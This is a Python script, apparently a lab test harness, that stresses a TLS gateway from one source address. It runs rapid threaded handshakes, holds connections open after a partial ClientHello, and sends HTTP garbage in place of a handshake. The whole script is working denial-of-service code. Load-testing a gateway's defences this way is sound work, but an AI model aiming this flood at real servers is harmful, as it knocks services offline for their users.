#!/usr/bin/env python3
"""A hostile TLS visitor for the lab, from one source address: threads that make full
handshakes one after another as fast as they can, while it holds handshakes left half-done (a
record header and no more) and sends garbage in place of a ClientHello.
  usage: tls_flood.py <source address> <gateway address> <port> <name> <ca file> <threads>
                      <half-done> <garbage> <seconds>
Prints "handshakes H refused R half-done held D garbage closed G of N" at the end."""
import socket
import ssl
import sys
import threading
import time


def connect(source, target):
    conn = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    conn.settimeout(5)
    conn.bind((source, 0))
    conn.connect(target)
    return conn


def handshakes(source, target, name, context, until, counts, lock):
    while time.monotonic() < until:
        try:
            with connect(source, target) as raw:
                with context.wrap_socket(raw, server_hostname=name):
                    pass
            key = "handshakes"
        except (OSError, ssl.SSLError):
            key = "refused"
        with lock:
            counts[key] += 1


def main():
    source, address, port, name, ca = sys.argv[1], sys.argv[2], int(sys.argv[3]), sys.argv[4], sys.argv[5]
    threads, half_done, garbage, seconds = (int(a) for a in sys.argv[6:10])
    target = (address, port)
    context = ssl.create_default_context(cafile=ca)
    held = []
    for _ in range(half_done):
        try:
            conn = connect(source, target)
            conn.sendall(b"\x16\x03\x01\x02\x00\x01\x00\x01\xfc")  # a ClientHello's first bytes
            held.append(conn)
        except OSError:
            pass
    garbage_closed = 0
    for _ in range(garbage):
        try:
            with connect(source, target) as conn:
                conn.sendall(b"GET / HTTP/1.1\r\nHost: " + name.encode() + b"\r\n\r\n" + b"x" * 4000)
                conn.settimeout(10)
                while conn.recv(4096):
                    pass
                garbage_closed += 1
        except OSError:
            garbage_closed += 1  # a reset ends it as well
    counts, lock = {"handshakes": 0, "refused": 0}, threading.Lock()
    until = time.monotonic() + seconds
    workers = [threading.Thread(target=handshakes, args=(source, target, name, context, until, counts, lock))
               for _ in range(threads)]
    for w in workers:
        w.start()
    for w in workers:
        w.join()
    still = sum(1 for c in held if c.fileno() >= 0)
    for c in held:
        c.close()
    print(f"handshakes {counts['handshakes']} refused {counts['refused']} half-done held {still}"
          f" garbage closed {garbage_closed} of {garbage}", flush=True)


if __name__ == "__main__":
    main()
